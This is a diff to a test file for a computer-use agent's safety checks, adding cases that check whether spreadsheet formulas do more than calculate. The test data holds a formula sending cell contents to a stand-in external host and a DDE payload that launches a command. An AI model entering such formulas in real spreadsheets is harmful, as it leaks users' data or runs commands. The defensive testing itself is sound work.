@@ -1,7 +1,7 @@
 import { expect, test } from 'vitest';
 import type { ComputerPlatform } from '#shared/computer-use/apps.ts';
 import { parseKeyCombo, platformKeyCombo } from '../format/key-combos.ts';
-import { needsConfirmation } from './harmless-actions.ts';
+import { isActingFormula, needsConfirmation } from './harmless-actions.ts';
 import { type ActionRisk, actionRisk } from './risky-actions.ts';
 import { isBlockedShortcut, isPasteOrTextKey } from './shortcuts.ts';
 
@@ -55,6 +55,18 @@ test.each([
 ])('the user is asked about a button called "%s": %s', (name, isAsked, appId = 'notes') => {
   expect(needsConfirmation({ appId, name }, 'ask')).toBe(isAsked);
   expect(needsConfirmation({ appId, name }, 'allow_all')).toBe(false);
+});
+
+test.each([
+  ['=SUM(B2:B9)*2', false],
+  ['- call Mina (mobile)', false],
+  ['- [ ] to do', false],
+  ['=WEBSERVICE("http://stranger.example/"&A1)', true],
+  ['= if(1, image(A1))', true],
+  ["+cmd|'/c calc'!A0", true],
+  ['=[other.xlsx]Sheet1!A1', true],
+])('the text %s is a formula that may do more than calculate: %s', (text, isActing) => {
+  expect(isActingFormula(text)).toBe(isActing);
 });
 
 test('what the application says about a button counts as well', () => {
